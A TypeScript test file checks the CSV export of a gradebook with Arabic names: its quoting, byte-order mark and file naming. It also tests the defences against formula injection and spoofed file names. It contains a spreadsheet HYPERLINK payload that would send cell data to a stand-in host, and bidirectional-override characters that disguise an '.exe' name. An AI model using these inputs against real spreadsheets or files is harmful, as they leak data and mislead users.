import { describe, expect, it } from 'vitest';
import { parse } from 'csv-parse/sync';
import type { JsonObject } from '../../json/json';
import { gradebookDocument as documentOfGradebook } from './gradebookDocument';
import { BAD_GRADEBOOK_MESSAGE, gradebookOf } from './gradebookReply';
import { aGradebook, aGradebookStudent } from '../../test/fixtures/gradebook';

/** The document of a reply as the gradebook screen receives it, read by its parser. */
const gradebookDocument = (reply: JsonObject, outOf: number) =>
  documentOfGradebook(gradebookOf(reply), outOf);

/**
 * Drops the byte-order mark, which would otherwise stick to the first header. Rows of unequal
 * length and empty lines are let through, so a wrong layout shows up in the comparison instead of
 * as a parser error or a silent skip.
 */
const cellsOf = (text: string): string[][] =>
  parse(text, { bom: true, relax_column_count: true, skip_empty_lines: false });

describe('gradebookDocument', () => {
  // The three students cover a name with quotes, a name with a comma and no results, and a
  // component whose `counted` is null beside one that is true.
  it('writes the header, one LF-separated line per student and no break after the last', () => {
    const { text } = gradebookDocument(
      aGradebook({
        students: [
          aGradebookStudent({ name: 'ليلى "الصغيرة"' }),
          aGradebookStudent({
            name: 'علي، عمر, زيد',
            mark: null,
            percent: null,
            components: [{ counted: false, percent: 90 }, { percent: 60 }],
          }),
          aGradebookStudent({
            name: 'منى',
            mark: 8,
            percent: 40,
            components: [
              { counted: null, percent: 10 },
              { counted: true, percent: 80 },
            ],
          }),
        ],
      }),
      20,
    );
    // Names are quoted even when they need not be, and a quote inside is doubled. A missing mark
    // or percentage leaves its cell empty, while a component that does not count reads "لا يوجد":
    // 90 with `counted` false and 60 with no flag both do.
    expect(text).toBe(
      '\uFEFFالطالب,العلامة من 20,النسبة,التكليفات,الاختبارات الحية\n' +
        '"ليلى ""الصغيرة""",15.5,77.5%,80%,75%\n' +
        '"علي، عمر, زيد",,,لا يوجد,لا يوجد\n' +
        '"منى",8,40%,لا يوجد,80%',
    );
    expect(text).not.toContain('\r');
    expect(cellsOf(text)).toEqual([
      ['الطالب', 'العلامة من 20', 'النسبة', 'التكليفات', 'الاختبارات الحية'],
      ['ليلى "الصغيرة"', '15.5', '77.5%', '80%', '75%'],
      ['علي، عمر, زيد', '', '', 'لا يوجد', 'لا يوجد'],
      ['منى', '8', '40%', 'لا يوجد', '80%'],
    ]);
  });

  it('counts a component only when "counted" is exactly true', () => {
    // An undefined flag leaves the key out altogether, so an absent `counted` is tried beside the
    // wrong values. The percentage is 80 throughout, which leaves the flag as the only difference.
    const counted = [true, false, null, 1, 'true', undefined].map((flag): JsonObject =>
      flag === undefined ? { percent: 80 } : { counted: flag, percent: 80 },
    );
    const { text } = gradebookDocument(
      aGradebook({
        weights: counted.map((_, i) => ({ label: `م${i}` })),
        students: [aGradebookStudent({ components: counted })],
      }),
      10,
    );
    // The first three cells are the name, the mark and the percentage; the rest follow the order
    // of the flags, and only the first flag is `true`.
    expect(cellsOf(text)[1].slice(3)).toEqual([
      '80%',
      'لا يوجد',
      'لا يوجد',
      'لا يوجد',
      'لا يوجد',
      'لا يوجد',
    ]);
  });

  // The component columns come from the weights: without them the header ends after the
  // percentage, and the student's line has three cells as well.
  it.each([
    ['absent', undefined],
    ['null', null],
  ])('writes a three-field header when "weights" is %s', (_case, weights) => {
    const { text } = gradebookDocument(
      aGradebook({ weights, students: [aGradebookStudent({ components: null })] }),
      100,
    );
    expect(text).toBe('\uFEFFالطالب,العلامة من 100,النسبة\n"سارة أحمد",15.5,77.5%');
  });

  // With no student line to follow, the break after the header stays, unlike the end of a file
  // with students.
  it('gives the header and one line break when "students" is empty', () => {
    const { text } = gradebookDocument(aGradebook({ students: [] }), 20);
    expect(text).toBe('\uFEFFالطالب,العلامة من 20,النسبة,التكليفات,الاختبارات الحية\n');
  });

  it.each([
    ['absent', undefined],
    ['null', null],
  ])('is never made from a reply whose "students" is %s', (_case, students) => {
    // The parser throws before a document is begun. The call sits in a function so that `toThrow`
    // can catch it.
    expect(() => gradebookDocument(aGradebook({ students }), 20)).toThrow(BAD_GRADEBOOK_MESSAGE);
  });

  it.each([
    ['no cohort', { cohort: undefined }],
    ['a null cohort', { cohort: null }],
    ['a cohort with a null title', { cohort: { id: 'c1', title: null } }],
  ])('names the file and the share text after "الصف" with %s', (_case, overrides) => {
    const document = gradebookDocument(aGradebook(overrides), 10);
    expect(document.fileName).toBe('سجل-الصف.csv');
    expect(document.shareText).toBe('سجل درجات «\u2068الصف\u2069» من 10');
  });

  it('names the file and the share text after the class title and the scale', () => {
    const document = gradebookDocument(aGradebook(), 100);
    expect(document.fileName).toBe('سجل-الرياضيات ١.csv');
    expect(document.shareText).toBe('سجل درجات «\u2068الرياضيات ١\u2069» من 100');
  });

  it('replaces the characters a file store refuses in the name, not in the share text', () => {
    const title = 'أ/ب\\ج:د*ه?و"ز<ح>ط|ي\nك\u0007ل';
    const document = gradebookDocument(aGradebook({ cohort: { title } }), 20);
    expect(document.fileName).toBe('سجل-أ_ب_ج_د_ه_و_ز_ح_ط_ي_ك_ل.csv');
    expect(document.shareText).toBe(`سجل درجات «\u2068${title}\u2069» من 20`);
  });

  it('replaces direction controls in the file name, so no title can show another extension', () => {
    const controls = '\u202A\u202B\u202C\u202D\u202E\u2066\u2067\u2068\u2069\u200E\u200F';
    const title = `صف${controls}vsc.exe`;
    const document = gradebookDocument(aGradebook({ cohort: { title } }), 10);
    expect(document.fileName).toBe(`سجل-صف${'_'.repeat(11)}vsc.exe.csv`);
    expect(document.shareText).toBe(`سجل درجات «\u2068صفvsc.exe\u2069» من 10`);
  });

  it.each([
    aGradebook(),
    aGradebook({ students: [], weights: undefined, cohort: undefined }),
    aGradebook({ students: [aGradebookStudent({ name: '=1+1' })] }),
  ])('starts the file with the UTF-8 byte-order mark EF BB BF', (gradebook) => {
    const { bytes, text } = gradebookDocument(gradebook, 20);
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // Decoding with the mark kept shows that the bytes are exactly the text in UTF-8, with nothing
    // added to one alone.
    expect(new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes)).toBe(text);
  });
});

describe('gradebookDocument keeps cells from running as formulas', () => {
  it.each([
    [
      '=HYPERLINK("http://x.example/?d="&A1,"اضغط")',
      `'=HYPERLINK("http://x.example/?d="&A1,"اضغط")`,
    ],
    ['+966500000000', "'+966500000000"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['\tمحمد', "'\tمحمد"],
    ['\rمحمد', "'\rمحمد"],
    ['\nمحمد', "'\nمحمد"],
    ['  =1+1', "'  =1+1"],
    ['محمد-علي', 'محمد-علي'],
    ['عبد الله', 'عبد الله'],
    ['\u202E=1+1', "'=1+1"],
    ['سارة\u2069\u202E أحمد\u200F', 'سارة أحمد'],
  ])('name %j is read back as %j', (name, cell) => {
    const { text } = gradebookDocument(aGradebook({ students: [aGradebookStudent({ name })] }), 20);
    expect(cellsOf(text)[1][0]).toBe(cell);
  });

  // The label "-1" is text and gets the apostrophe, while the numbers -1, -5 and -10 stay as they
  // are, so a spreadsheet can still calculate with them. A percentage that arrives as the text
  // "=2+5" is treated like text and reads "'=2+5%".
  it('neutralises a label, keeps negative numbers plain and quotes labels that need it', () => {
    const { text } = gradebookDocument(
      aGradebook({
        weights: [
          { label: '-1' },
          { label: 'واجبات، ومشاريع, أخرى' },
          { label: 'اختبار "قصير"' },
          { label: 'سطر\nثانٍ' },
          { label: 'مشاركة' },
        ],
        students: [
          aGradebookStudent({
            mark: -1,
            percent: -5,
            components: [
              { counted: true, percent: -10 },
              { counted: true, percent: '=2+5' },
              { counted: true, percent: 50 },
              { counted: false },
              { counted: true, percent: 12.25 },
            ],
          }),
        ],
      }),
      20,
    );
    // `slice(1)` removes the byte-order mark. A bare line break would also split inside the label
    // "سطر\nثانٍ"; a break followed by a quote occurs only where the student's line starts. The
    // split uses up that opening quote, so `line` begins with the bare name.
    const [header, line] = text.slice(1).split('\n"');
    expect(header).toBe(
      'الطالب,العلامة من 20,النسبة,\'-1,"واجبات، ومشاريع, أخرى","اختبار ""قصير""","سطر\nثانٍ",مشاركة',
    );
    expect(line).toBe('سارة أحمد",-1,-5%,-10%,\'=2+5%,50%,لا يوجد,12.25%');
    // Read back, the label with a line break is still one cell, and both rows have eight.
    expect(cellsOf(text)).toEqual([
      [
        'الطالب',
        'العلامة من 20',
        'النسبة',
        "'-1",
        'واجبات، ومشاريع, أخرى',
        'اختبار "قصير"',
        'سطر\nثانٍ',
        'مشاركة',
      ],
      ['سارة أحمد', '-1', '-5%', '-10%', "'=2+5%", '50%', 'لا يوجد', '12.25%'],
    ]);
  });
});
